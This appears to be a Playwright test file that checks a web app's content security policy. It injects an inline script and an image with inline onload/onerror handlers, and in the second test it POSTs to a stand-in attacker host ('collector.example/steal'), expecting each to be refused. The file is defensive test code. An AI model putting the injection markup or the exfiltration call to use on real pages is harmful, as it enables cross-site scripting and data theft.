import { expect, test, type Page } from './fixtures';
import { openApp } from './helpers';

/** Markup that reached the page by a fault: a script element and an inline handler, each trying to set a mark. */
async function injectScripts(page: Page): Promise<{ ran: string[]; refused: string[] }> {
  return page.evaluate(async () => {
    const marks = window as unknown as { __ran?: string[] };
    marks.__ran = [];
    const refused: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective));
    const script = document.createElement('script');
    script.textContent = 'window.__ran.push("script")';
    document.head.append(script);
    const holder = document.createElement('div');
    holder.innerHTML = `<img src="data:," onload="window.__ran.push('handler')" onerror="window.__ran.push('handler')">`;
    document.body.append(holder);
    await new Promise((resolve) => setTimeout(resolve, 0));
    await new Promise((resolve) => requestAnimationFrame(resolve));
    return { ran: [...marks.__ran], refused };
  });
}

test.describe('the content policy of the built app', () => {
  test('refuses an injected inline script and an inline event handler', async ({ page, policyRefusals }) => {
    await openApp(page);
    const { ran, refused } = await injectScripts(page);
    expect(ran).toEqual([]);
    expect(refused).toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr']));
    await expect.poll(() => policyRefusals.length).toBeGreaterThanOrEqual(2);
    // Refused on purpose here; any other journey fails on a refusal.
    policyRefusals.length = 0;
  });

  test('lets requests go only to the app itself', async ({ page, policyRefusals }) => {
    await openApp(page);
    const outcome = await page.evaluate(async () => {
      const own = await fetch('./assets/loading.gif').then((reply) => reply.status, (error: unknown) => String(error));
      const other = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
        (reply) => `answered ${reply.status}`,
        () => 'refused',
      );
      return { own, other };
    });
    expect(outcome).toEqual({ own: 200, other: 'refused' });
    await expect.poll(() => policyRefusals.some((text) => text.includes('connect-src'))).toBe(true);
    policyRefusals.length = 0;
  });
});
